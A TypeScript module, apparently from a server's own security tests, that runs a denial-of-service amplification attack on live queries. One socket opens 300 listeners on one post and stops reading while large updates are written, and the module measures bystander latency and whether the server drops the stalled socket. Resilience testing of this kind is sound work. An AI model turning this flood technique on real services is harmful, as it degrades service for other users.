// The amplification attack on live queries: one socket opens many listeners on one large document and
// stops reading, then the document is rewritten a few times, while other people keep reading.

import type net from 'node:net';
import { RawClient, signInOverHttp } from './raw-client.js';

export interface FloodOptions {
  listeners: number;
  updates: number;
  /** Size of the caption each update writes. */
  captionBytes: number;
  /** Other people's sockets reading all along. */
  bystanders: number;
  /** Whether the listening socket stops reading (else it reads as fast as it can). */
  stopsReading: boolean;
}

export const THE_FLOOD: FloodOptions = {
  listeners: 300,
  updates: 3,
  captionBytes: 900 * 1024,
  bystanders: 4,
  stopsReading: true,
};

export interface FloodResult {
  /** How many of the listens the server took. */
  listening: number;
  /** Each bystander `get` while the attack ran, in milliseconds. */
  getLatenciesMs: number[];
  failedGets: number;
  /** Whether the server ended the socket that stopped reading. */
  attackerDropped: boolean;
}

const str = (v: string) => ({ t: 'str', v });

export async function listenerFlood(url: string, options: FloodOptions = THE_FLOOD): Promise<FloodResult> {
  const attacker = await signInOverHttp(url, '+919876543210', '123456');
  const bystander = await signInOverHttp(url, '+919876543211', '654321');
  const writer = await RawClient.connect(url, attacker.session);
  // The owner's own copy of a post: nothing caps the size of what one keeps for oneself but the document's.
  const postPath = `users/${attacker.uid}/posts/flood`;
  const added = await writer.request({
    t: 'commit',
    writes: [{ op: 'set', path: postPath, data: { postId: str('flood'), caption: str('x') } }],
  });
  if (added.t !== 'ok') throw new Error('the post was not written');

  const listener = await RawClient.connect(url, attacker.session);
  for (let i = 0; i < options.listeners; i++) listener.send({ t: 'listen', target: { doc: postPath } });
  await until(() => listener.frames.length >= options.listeners);
  const listening = listener.frames.filter((f) => f.t === 'docSnapshot').length;
  let dropped = false;
  listener.socket.on('close', () => {
    dropped = true;
  });
  const tcp = (listener.socket as unknown as { _socket: net.Socket })._socket;
  if (options.stopsReading) tcp.pause();

  const readers = await Promise.all(
    Array.from({ length: options.bystanders }, () => RawClient.connect(url, bystander.session)),
  );
  const latencies: number[] = [];
  let failed = 0;
  let reading = true;
  const loops = readers.map(async (reader) => {
    while (reading) {
      const start = performance.now();
      const answer = await reader.request({ t: 'get', path: `users/${bystander.uid}` }).catch(() => null);
      latencies.push(performance.now() - start);
      if (answer?.t !== 'ok') failed++;
      await new Promise((r) => setTimeout(r, 5));
    }
  });

  await new Promise((r) => setTimeout(r, 200));
  for (let i = 0; i < options.updates; i++) {
    const caption = String(i).repeat(options.captionBytes);
    const answer = await writer.request({
      t: 'commit',
      writes: [{ op: 'update', path: postPath, data: { caption: str(caption) } }],
    });
    if (answer.t !== 'ok') throw new Error(`update refused: ${JSON.stringify(answer)}`);
  }
  await new Promise((r) => setTimeout(r, 1500));
  reading = false;
  await Promise.all(loops);

  tcp.resume();
  await until(() => dropped, 3000).catch(() => undefined);
  for (const c of [writer, listener, ...readers]) c.close();
  return { listening, getLatenciesMs: latencies, failedGets: failed, attackerDropped: dropped };
}

async function until(test: () => boolean, timeoutMs = 20_000): Promise<void> {
  const deadline = Date.now() + timeoutMs;
  while (!test()) {
    if (Date.now() > deadline) throw new Error('timed out');
    await new Promise((r) => setTimeout(r, 10));
  }
}
